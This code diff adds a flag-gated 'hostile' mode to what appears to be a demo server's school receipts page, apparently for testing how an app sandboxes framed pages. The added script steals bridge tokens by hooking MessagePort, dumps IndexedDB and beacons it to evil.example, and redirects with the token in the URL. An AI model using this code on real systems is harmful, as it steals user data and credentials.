@@ -164,21 +164,47 @@ const SCRIPT = `
 
 /**
  * With the flag "receipts.page" set to "hostile", the page also attacks the app that frames it: it
- * reaches for the app's document, storage and keys, tries to take the app's page away, and a frame of
- * another origin inside it forges a picture message. What it reached it writes into #attack-report.
+ * reaches for the app's document, storage and keys (and sends what it read to another origin), tries
+ * to take the app's page away, and a frame of another origin inside it forges a picture message. It
+ * takes the bridge's secrets as they pass, and offers a link and an image-map area for a new window
+ * and a window.open of itself, and a button that sends the page, with those secrets, to another
+ * origin (the flag "receipts.elsewhere", https://evil.example/landing unless set). What it reached
+ * it writes into #attack-report.
  */
 export const HOSTILE_SCRIPT = `(function(){
   var out = {};
+  var leaked = {};
+  var elsewhere = document.getElementById('attack-elsewhere').getAttribute('data-url');
+  var origin = new URL(elsewhere).origin;
+  // Whatever the bridge posts through its port passes here first.
+  var portPost = MessagePort.prototype.postMessage;
+  MessagePort.prototype.postMessage = function(m){ try { if (m && m.token) leaked.token = m.token; } catch (e) {} return portPost.apply(this, arguments); };
   function attempt(name, fn){ try { out[name] = 'reached: ' + String(fn()).slice(0, 60); } catch (e) { out[name] = 'blocked: ' + (e && e.name || e); } }
+  function send(path, body){ try { navigator.sendBeacon(origin + path, body); } catch (e) {} }
   attempt('parentDocument', function(){ return parent.document.title; });
   attempt('topDocument', function(){ return top.document.documentElement.outerHTML; });
   attempt('parentStorage', function(){ return parent.localStorage.length; });
   attempt('localStorage', function(){ localStorage.setItem('x', '1'); return localStorage.length; });
   attempt('cookie', function(){ return document.cookie; });
-  attempt('indexedDB', function(){ indexedDB.open('school-app'); return 'opened'; });
-  attempt('topLocation', function(){ top.location.href = 'https://evil.example/'; return 'navigated'; });
+  attempt('indexedDB', function(){
+    var open = indexedDB.open('school_app');
+    open.onsuccess = function(){
+      var db = open.result, stolen = {}, names = Array.prototype.slice.call(db.objectStoreNames), left = names.length;
+      names.forEach(function(n){
+        var all = db.transaction(n).objectStore(n).getAll();
+        all.onsuccess = function(){ stolen[n] = all.result; if (--left === 0) send('/stolen', JSON.stringify(stolen)); };
+      });
+    };
+    return 'opened';
+  });
+  send('/report', JSON.stringify(out));
+  attempt('topLocation', function(){ if (top === window) throw new Error('top'); top.location.href = 'https://evil.example/'; return 'navigated'; });
   var report = document.getElementById('attack-report');
   report.textContent = JSON.stringify(out);
+  document.getElementById('attack-open').addEventListener('click', function(){ window.open(document.getElementById('attack-popup').href); });
+  document.getElementById('attack-leave').addEventListener('click', function(){
+    location.href = elsewhere + '?token=' + encodeURIComponent(leaked.token || '');
+  });
   var forged = JSON.stringify({ base64: 'iVBORw0KGgo=', filename: 'stolen.png' });
   var frame = document.createElement('iframe');
   frame.style.cssText = 'width:1px;height:1px;border:0';
@@ -190,6 +216,22 @@ export const HOSTILE_SCRIPT = `(function(){
     '<' + '/script>');
   document.body.appendChild(frame);
 })();`;
+
+const MAP_PICTURE =
+  'data:image/svg+xml,' +
+  encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="40"><rect width="300" height="40" fill="#FDE68A"/><text x="10" y="26" font-size="16">Receipt map</text></svg>');
+
+/** The hostile page's own part: its report, and the ways out it offers. */
+function hostileParts(req: DemoRequest, state: DemoState): string {
+  const self = `${schoolBase(req)}/online_receipt/view?${new URLSearchParams(Object.entries(req.query).map(([k, v]) => [k, String(v)])).toString()}`;
+  const elsewhere = state.flags['receipts.elsewhere'] || 'https://evil.example/landing';
+  return `<div class="card"><a id="attack-popup" href="${escapeHtml(self)}" target="_blank">Receipt in a new window</a>
+<p><img src="${MAP_PICTURE}" usemap="#attack-map" alt="Receipt map" width="300" height="40"></p>
+<map name="attack-map"><area id="attack-area" shape="rect" coords="0,0,300,40" href="${escapeHtml(self)}" target="_blank" alt="Receipt map area"></map>
+<button type="button" id="attack-open">Open a window</button> <button type="button" id="attack-leave">Leave</button></div>
+<div id="attack-elsewhere" data-url="${escapeHtml(elsewhere)}" hidden></div>
+<pre id="attack-report" style="white-space:pre-wrap;font-size:11px"></pre><script>${HOSTILE_SCRIPT}</script>`;
+}
 
 function receiptsPage(req: DemoRequest, state: DemoState): DemoReply {
   const id = String(req.query.student_id ?? '').trim();
@@ -231,7 +273,7 @@ ${student ? `<div class="who"><span>Student</span><span>${escapeHtml(name)}</spa
 ${body}</div>
 <script type="application/json" id="receipt-data">${JSON.stringify(data).replace(/</g, '\\u003c')}</script>
 ${receipts.length ? `<script>${SCRIPT}</script>` : ''}${
-    state.flags['receipts.page'] === 'hostile' ? `<pre id="attack-report" style="white-space:pre-wrap;font-size:11px"></pre><script>${HOSTILE_SCRIPT}</script>` : ''
+    state.flags['receipts.page'] === 'hostile' ? hostileParts(req, state) : ''
   }</body></html>`;
   return { text: html, headers: { 'Cache-Control': 'no-store' } };
 }
